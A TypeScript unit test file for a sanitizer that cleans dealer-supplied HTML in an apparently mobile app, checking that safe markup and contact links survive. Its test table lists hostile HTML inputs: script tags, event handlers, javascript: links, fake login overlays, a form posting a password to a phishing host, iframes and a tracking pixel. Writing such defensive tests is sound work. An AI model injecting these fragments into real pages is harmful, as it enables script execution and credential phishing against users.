import { environment } from '../environments/environment';
import { purifyDealerHtml } from './dealer-html';

const dealer = new URL(environment.apibaseurl).origin;

/** The purified markup as the page would hold it. */
function shown(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = purifyDealerHtml(html);
  return host;
}

describe('dealer HTML purifier', () => {
  it('keeps text markup, lists, tables, the dealer pictures and its links', () => {
    const host = shown(
      '<p><b>Gold</b> <i>rates</i></p><ul><li>one</li></ul>' +
        '<table><tr><td colspan="2">cell</td></tr></table>' +
        `<img src="${dealer}/media/logo.png" alt="logo">` +
        '<a href="https://dealer.example/rates">rates</a>',
    );
    expect(host.querySelector('b')?.textContent).toBe('Gold');
    expect(host.querySelectorAll('li')).toHaveLength(1);
    expect(host.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(host.querySelector('img')?.getAttribute('src')).toBe(`${dealer}/media/logo.png`);
    const link = host.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://dealer.example/rates');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  // Each hostile fragment, and the markup that is left of it.
  it.each([
    ['a script element', '<p>hi</p><script>window.hacked = 1</script>', '<p>hi</p>'],
    ['an event handler', '<b onclick="window.hacked = 1">x</b>', '<b>x</b>'],
    ['a style element', '<style>ion-app { display: none }</style><p>Closed</p>', '<p>Closed</p>'],
    ['a style attribute', '<p style="color: red">Closed</p>', '<p>Closed</p>'],
    [
      'a fixed full-screen overlay',
      '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Log in again</div>',
      '<div>Log in again</div>',
    ],
    [
      'an overlay through the app own layout classes',
      '<div class="ion-page overlay">Log in again</div>',
      '<div>Log in again</div>',
    ],
    [
      'a form with a password field',
      '<form action="https://phish.example/steal" method="post">Password <input type="password" name="p"><button>Log in</button></form>',
      'Password Log in',
    ],
    ['a frame', '<iframe src="https://phish.example/"></iframe><p>x</p>', '<p>x</p>'],
    [
      'an object and an embed',
      '<object data="https://x.example/a.swf"></object><embed src="https://x.example/b">ok',
      'ok',
    ],
    [
      'a remote-image beacon',
      '<img src="https://tracker.example/pixel.gif?device=1" alt="">',
      '<img alt="">',
    ],
    ['a javascript: link', '<a href="javascript:window.hacked = 1">tap</a>', '<a>tap</a>'],
    ['a link into the app', '<a href="index.html#login">log in</a>', '<a>log in</a>'],
    ['a base element', '<base href="https://phish.example/"><p>x</p>', '<p>x</p>'],
  ])('removes %s', (_name, html, left) => {
    expect(purifyDealerHtml(html)).toBe(left);
  });

  it.each([
    ['tel:+919800000001'],
    ['mailto:desk@vornexzudadad.example'],
    ['whatsapp://send?phone=919800000001'],
    ['https://wa.me/919800000001'],
    ['http://dealer.example/rates?day=mon'],
  ])('keeps a %s link and opens it outside the app', (href) => {
    const link = shown(`<a href="${href}">contact</a>`).querySelector('a');
    expect(link?.getAttribute('href')).toBe(href);
    expect(link?.getAttribute('target')).toBe('_blank');
  });

  it('keeps the app own picture and layout classes of the markup it wraps around dealer texts', () => {
    const host = shown(
      '<div class="contact-row ion-page"><img class="contact-pointer" src="./assets/imgs/pointer.svg" alt=""></div>',
    );
    expect(host.querySelector('div')?.className).toBe('contact-row');
    expect(host.querySelector('img')?.getAttribute('src')).toBe('./assets/imgs/pointer.svg');
  });

  it('shows a text without tags unchanged', () => {
    const text = 'Market opens at 10:00 and closes at 23:30';
    expect(purifyDealerHtml(text)).toBe(text);
  });
});
